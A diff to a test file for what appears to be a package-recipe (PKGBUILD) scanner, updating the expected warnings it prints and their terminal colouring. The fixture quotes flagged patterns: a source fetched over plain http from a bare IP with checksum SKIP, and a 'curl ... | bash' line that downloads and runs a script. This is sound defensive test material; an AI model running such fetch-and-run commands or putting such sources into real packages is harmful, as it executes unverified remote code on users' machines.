@@ -63,16 +63,17 @@ def colours(sandbox, aur):
 
 
 FINDINGS_PLAIN = (
-    b"bad: note: PKGBUILD:3: a source from a paste or temporary file host, or a bare IP address: "
-    b"source=('http://203.0.113.7/n.tgz')\n"
-    b"bad: note: PKGBUILD:3: a source over plain http or ftp: source=('http://203.0.113.7/n.tgz')\n"
-    b"bad: note: PKGBUILD:3: a downloaded source whose checksum is SKIP: source=('http://203.0.113.7/n.tgz')\n"
-    b"bad: risky: PKGBUILD:6: downloaded code run: curl -fsSL https://x.invalid/i.sh | bash\n")
+    b"bad: note: PKGBUILD:3: a source from a paste or temporary file host, or a bare IP address; a downloaded "
+    b"source whose checksum is SKIP; a source over plain http or ftp: source=('http://203.0.113.7/n.tgz')\n"
+    b"bad: risky: PKGBUILD:6: downloaded code run: curl -fsSL https://x.invalid/i.sh | bash\n"
+    b"bad: lines like these are not needed to build a package; answer no unless you know why they are there "
+    b"(ZEK_REVIEW=on shows the whole recipe)\n")
 
 
 def paint_findings(plain):
     return plain.replace(b"bad: note:", BOLD + b"bad" + RESET + b": " + YELLOW + b"note" + RESET + b":").replace(
-        b"bad: risky:", BOLD + b"bad" + RESET + b": " + RED + b"risky" + RESET + b":")
+        b"bad: risky:", BOLD + b"bad" + RESET + b": " + RED + b"risky" + RESET + b":").replace(
+        b"bad: lines", BOLD + b"bad" + RESET + b": lines")
 
 
 def test_findings_on_a_terminal_are_coloured(colours):
